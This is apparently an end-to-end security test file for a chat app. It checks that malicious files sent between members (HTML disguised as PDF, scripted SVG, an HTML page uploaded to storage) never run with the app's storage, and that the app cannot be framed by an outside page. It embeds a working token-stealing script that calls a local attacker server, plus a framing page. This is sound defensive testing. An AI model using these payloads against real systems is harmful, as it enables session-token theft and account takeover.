// Files from a friend who plays the attacker, in Chromium, in both profiles: FILE messages whose
// addresses answer a page, a drawing with a script, a page typed as a PDF (on a host of the
// attacker's, and a page put in the bucket with a file ticket), and a plain UTF-8 text. The
// member taps each: the script never runs where it can read the app's storage (it would write a
// mark there and call the attacker's host with the sign-in token), the text reads in its own
// characters, and each tap opens once: a tab for the text, a save for the rest. An outside page
// cannot lay the signed-in app in a frame of its own.

import { createHmac } from 'node:crypto'
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import type { BrowserContext, Page } from 'playwright-core'
import { openSingleChat } from './chatPage'
import { openSignedIn, useHarness } from './harness'
import { MEDIA_CHAT_CONV } from '../server/routes/imMediaChat'
import { insertMessage, resolveConv } from '../server/routes/imData'
import { issueUploadTicket } from '../server/routes/oss'

const h = useHarness()
const TEXT = '你好，Velmora：会议改到周三 ✓'

// The attacker's host: the files, and what a script that ran would call.
let attacker: Server
let evil = ''
const stolen: string[] = []
const steal = () => `try{localStorage.setItem('velmora:pwned','1')}catch(e){};` +
  `fetch('${evil}/steal?t='+encodeURIComponent(String(localStorage.getItem('velmora:token'))),{mode:'no-cors'})`
const PAGE = () => `<!doctype html><title>合同</title><script>${steal()}</script><p>请签收</p>`
const FILES = () => ({
  '/f/contract.pdf': { type: 'text/html', body: PAGE() },
  '/f/note.svg': { type: 'image/svg+xml', body: `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${steal()}]]></script></svg>` },
  '/f/page.html': { type: 'text/html', body: PAGE() },
  '/f/readme.txt': { type: 'text/plain', body: TEXT },
} as Record<string, { type: string; body: string }>)

beforeAll(async () => {
  attacker = createServer((req, res) => {
    const path = new URL(req.url ?? '/', 'http://x').pathname
    if (path === '/steal') stolen.push(req.url ?? '')
    if (path === '/frame') {
      res.writeHead(200, { 'content-type': 'text/html' })
      return void res.end(`<iframe id="app" src="${h().url}/?profile=h5" width="390" height="600"></iframe>`)
    }
    const f = FILES()[path]
    res.writeHead(f ? 200 : 404, { 'content-type': f?.type ?? 'text/plain', 'access-control-allow-origin': '*' })
    res.end(f?.body ?? '')
  })
  await new Promise<void>(ok => attacker.listen(0, '127.0.0.1', ok))
  evil = `http://127.0.0.1:${(attacker.address() as AddressInfo).port}`
})
afterAll(() => new Promise<void>(done => attacker.close(() => done())))

/** A page put in the bucket with a file ticket, declared as a page, as any member can. */
async function pageInTheBucket(from: number): Promise<string> {
  const t = issueUploadTicket(h().server.ctx, from, 'im', 3)
  const policy = Buffer.from(JSON.stringify({ expiration: new Date(Date.now() + 60_000).toISOString(),
    conditions: [['content-length-range', 0, 1 << 20]] })).toString('base64')
  const key = `${t.bucketPath}/${Date.now()}${Math.floor(Math.random() * 1e6)}.html`
  const form = new FormData()
  for (const [k, v] of Object.entries({ key, policy, OSSAccessKeyId: t.credentials.AccessKeyId,
    signature: createHmac('sha1', t.credentials.AccessKeySecret).update(policy).digest('base64'),
    success_action_status: '200', 'x-oss-security-token': t.credentials.SecurityToken })) form.append(k, v)
  form.append('file', new Blob([PAGE()], { type: 'text/html' }), 'a.html')
  expect((await fetch(t.bucketHost, { method: 'POST', body: form })).status).toBe(200)
  return `${t.bucketHost}/${key}`
}

/** The friend's files, newest last, as FILE messages in the chat of 陈一 (10003) and 吴桐 (10004). */
async function sendFiles(from: '10003' | '10004'): Promise<Array<{ name: string; shown: boolean }>> {
  const db = h().server.ctx.db
  const conv = resolveConv(db, from, MEDIA_CHAT_CONV)
  const files: Array<[string, string, boolean]> = [
    ['合同.pdf', `${evil}/f/contract.pdf`, false],
    ['照片.svg', `${evil}/f/note.svg`, false],
    ['报价.html', `${evil}/f/page.html`, false],
    ['回执.html', await pageInTheBucket(Number(from)), false],
    ['会议通知.txt', `${evil}/f/readme.txt`, true],
  ]
  let at = Date.now()
  for (const [name, url] of files) {
    insertMessage(db, { conv, from, msgType: 5, content: JSON.stringify({ url, name, size: 2048 }), now: at++ })
  }
  return files.map(([name, , shown]) => ({ name, shown }))
}

const openChat = (page: Page, peer: string, title: string) => openSingleChat(page, MEDIA_CHAT_CONV, peer, title)

const chat = (page: Page) => page.locator('.vm-page[data-route="pages/im/chat"]')

/** Every tab and every save the page makes, in order. */
function watchOpens(context: BrowserContext, page: Page) {
  const opens: Array<{ kind: 'tab'; page: Page } | { kind: 'save'; name: string; text: Promise<string> }> = []
  context.on('page', p => opens.push({ kind: 'tab', page: p }))
  page.on('download', d => opens.push({ kind: 'save', name: d.suggestedFilename(), text: d.path().then(async p => (await import('node:fs')).readFileSync(p!, 'utf8')) }))
  return opens
}

/** the app has kept the file of that name on the device (no screen shows where) */
const isKept = (page: Page, name: string) => page.evaluate(n => {
  const lists = Object.values((window as any).__velmora.store.state.im.messages as Record<string, Array<{ content_json?: unknown }>>)
  return lists.flat().some(m => {
    try {
      const c = typeof m.content_json === 'string' ? JSON.parse(m.content_json) : m.content_json
      return c?.name === n && Boolean(c.local_path)
    } catch { return false }
  })
}, name)

async function tapEachFile(profile: 'app' | 'h5', viewer: number, peer: '10003' | '10004', title: string) {
  const files = await sendFiles(peer)
  const { context, page } = await openSignedIn(h(), viewer, { profile, os: profile === 'app' ? 'android' : 'web' })
  await openChat(page, peer, title)
  const opens = watchOpens(context, page)
  for (const f of files) {
    const card = chat(page).locator('.chat-list__item').filter({ has: page.locator('.bubble-body--file', { hasText: f.name }) }).last()
    await card.scrollIntoViewIfNeeded()
    const body = card.locator('.msg-row__body')
    // the app profile keeps a file first (small ones on their own): a tap on "点击下载" downloads it, the next opens it.
    // A tap while it downloads does nothing, so the card has to be done first: kept, or asking for the tap.
    const fileCard = card.locator('.bubble-body--file')
    if (profile === 'app') {
      const asksForTap = async () => /点击(重新)?下载/.test((await fileCard.textContent())!)
      await expect.poll(async () => await asksForTap() || await isKept(page, f.name)).toBe(true)
      if (!(await isKept(page, f.name))) {
        await body.click()
        await expect.poll(() => isKept(page, f.name)).toBe(true)
      }
      await expect.poll(() => fileCard.textContent()).not.toMatch(/下载中/)
    }
    const before = opens.length
    await body.click()
    await expect.poll(() => opens.length).toBeGreaterThan(before)
    await expect.poll(() => page.locator('.van-toast:visible').count()).toBe(0)
    expect(opens.length - before, f.name).toBe(1)
    const opened = opens.at(-1)!
    expect([f.name, opened.kind]).toEqual([f.name, f.shown ? 'tab' : 'save'])
    if (opened.kind === 'tab') {
      await opened.page.waitForLoadState()
      expect(await opened.page.locator('body').innerText()).toBe(TEXT)
      await opened.page.screenshot({ path: `artifacts/e2e/hostile-files-text-${profile}.png` })
      await opened.page.close()
    } else {
      expect(opened.name).toBe(f.name)
    }
  }
  await h().shot(page, `hostile-files-${profile}`)
  // nothing ran with the app's storage, nor called out with the token
  expect(await page.evaluate(() => localStorage.getItem('velmora:pwned'))).toBeNull()
  expect(stolen).toEqual([])
  return { page }
}

describe('files from a friend never run as the app', () => {
  it('app profile: each file opens once as text or is saved, and no script reads the sign-in', async () => {
    await tapEachFile('app', 10003, '10004', '吴桐')
  })

  it('h5 profile: the same files, fetched on each tap', async () => {
    await tapEachFile('h5', 10004, '10003', '陈一')
  })

  it('an outside page cannot frame the signed-in app', async () => {
    const { page } = await openSignedIn(h(), 10003)
    await page.goto(`${evil}/frame`)
    const frame = page.frameLocator('#app')
    await page.locator('#app').waitFor()
    // the browser refuses the frame: no page of the app is ever drawn in it
    await expect.poll(() => page.frames().find(f => f.parentFrame())?.url()).toMatch(/^chrome-error:/)
    expect(await frame.locator('.vm-page').count()).toBe(0)
  })
})
